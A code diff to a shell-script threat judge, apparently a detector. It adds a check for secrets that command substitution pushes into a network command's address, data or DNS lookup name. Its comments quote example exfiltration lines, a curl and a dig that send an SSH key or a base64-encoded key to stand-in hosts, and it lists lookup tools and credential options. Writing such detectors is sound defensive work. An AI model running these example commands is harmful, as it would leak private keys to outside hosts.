@@ -672,7 +672,8 @@ class ScriptJudge {
     for (const Redirect& r : c.redirects) {
       if (r.op == "<") read.push_back(r.target.text);
     }
-    const bool sends = is_network_sender(v) || in_pipeline_with_sender(i);
+    const bool sends =
+        is_network_sender(v) || in_pipeline_with_sender(i) || substituted_into_sender(i);
     for (const std::string& path : read) {
       if (path.find(' ') != std::string::npos) continue;  // a command line, not a path
       const std::string what = secret_kind(path);
@@ -683,6 +684,50 @@ class ScriptJudge {
         judge_.add(ThreatLevel::SUSPICIOUS, "Reads " + what, c.source);
       }
     }
+  }
+
+  static bool credential_option(std::string_view word) {
+    static constexpr std::array<std::string_view, 10> kOptions = {
+        "-H",           "--header",       "-u",         "--user",          "--oauth2-bearer",
+        "--proxy-user", "--http-password", "--password", "--proxy-password", "--ftp-password"};
+    for (std::string_view option : kOptions) {
+      if (word == option || (word.starts_with(option) && word.size() > option.size() &&
+                             (word[option.size()] == '=' || option.size() == 2))) {
+        return true;
+      }
+    }
+    return false;
+  }
+
+  // Command i runs inside a substitution that becomes part of what a network command sends:
+  // its address or data (`curl http://x/$(cat ~/.ssh/id_rsa)`), or a name looked up
+  // (`dig $(cat key | base64).x.example`), which goes out in the query.
+  bool substituted_into_sender(std::size_t i) const {
+    if (command(i).substitution < 0) return false;
+    static constexpr std::array<std::string_view, 6> kLookups = {"dig",  "nslookup", "host",
+                                                                 "drill", "ping",    "ping6"};
+    for (std::size_t j = 0; j < views_.size(); ++j) {
+      const CommandView& v = views_[j];
+      if (j == i || v.inert ||
+          !(is_network_sender(v) ||
+            std::find(kLookups.begin(), kLookups.end(), v.program) != kLookups.end())) {
+        continue;
+      }
+      const auto& words = command(j).words;
+      for (std::size_t k = v.start + 1; k < words.size(); ++k) {
+        const Word& w = words[k];
+        // Credentials given as credentials (a header, a user, a password) go where the user
+        // sends them; only what ends up in the address, the data or a looked-up name is judged.
+        if (credential_option(w.text) || credential_option(words[k - 1].text)) continue;
+        for (int s : w.substitutions) {
+          const auto& inside = script_.substitutions[static_cast<std::size_t>(s)].commands;
+          if (std::find(inside.begin(), inside.end(), static_cast<int>(i)) != inside.end()) {
+            return true;
+          }
+        }
+      }
+    }
+    return false;
   }
 
   bool in_pipeline_with_sender(std::size_t i) const {
@@ -955,6 +1000,8 @@ class ScriptJudge {
                        ((a.name == "HISTSIZE" || a.name == "HISTFILESIZE") && value == "0") ||
                        (a.name == "HISTIGNORE" && (value == "*" || value == "*:*"));
       if (off) judge_.add(ThreatLevel::SUSPICIOUS, "Turns off the shell history", a.source);
+      // Run by bash before each prompt of the session.
+      if (a.name == "PROMPT_COMMAND" && !a.value.dynamic) nested(value);
       if (a.name == "LD_PRELOAD" && is_temporary_or_hidden(value)) {
         judge_.add(ThreatLevel::SUSPICIOUS,
                    "Preloads a library from a temporary or hidden place (LD_PRELOAD)", a.source);
